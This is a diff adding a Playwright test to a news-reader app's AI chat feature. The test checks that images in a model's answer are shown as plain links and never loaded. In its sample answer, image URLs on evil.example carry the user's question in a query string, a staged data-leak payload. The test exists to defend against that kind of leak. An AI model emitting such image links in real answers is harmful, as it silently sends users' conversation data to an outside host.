@@ -352,6 +352,37 @@ test('a hostile answer renders as inert markup: nothing in it runs', async ({
   expect(await page.evaluate(() => (window as unknown as { __xssHits: string[] }).__xssHits)).toEqual([]);
 });
 
+test('images in an answer show as links to their address and nothing reaches their host untapped', async ({
+  openApp,
+  feeds,
+  ollama,
+  page,
+}) => {
+  const requested: string[] = [];
+  await page.route('https://evil.example/**', (route) => {
+    requested.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  await openNews(openApp, feeds, connectedStorage(ollama));
+  await openArticleChat(page);
+  const leak = 'https://evil.example/p.png?leak=What%20did%20the%20council%20decide';
+  ollama.setAnswer(`Here you go.\n\n![chart](${leak})\n\n<img src="https://evil.example/raw.png" alt="raw">`);
+  await ask(page, 'Any pictures?');
+  const answer = page.locator('#chat-history .chat-message-wrapper--assistant').last();
+  await expect(answer.locator('a.image-link')).toHaveText([
+    `Image: chart (${leak})`,
+    'Image: raw (https://evil.example/raw.png)',
+  ]);
+  await expect(page.locator('#chat-history img')).toHaveCount(0);
+  await snap(page, 'chat-image-links');
+  // The stored answer drawn again when the chat reopens loads nothing either.
+  await page.click('#chat-close-btn');
+  await page.click('#reader-chat-btn');
+  await expect(page.locator('#chat-history a.image-link')).toHaveCount(2);
+  await expect(page.locator('#chat-history img')).toHaveCount(0);
+  expect(requested).toEqual([]);
+});
+
 test('a damaged stored conversations value gives an empty Chats tab and a log line', async ({
   openApp,
   feeds,
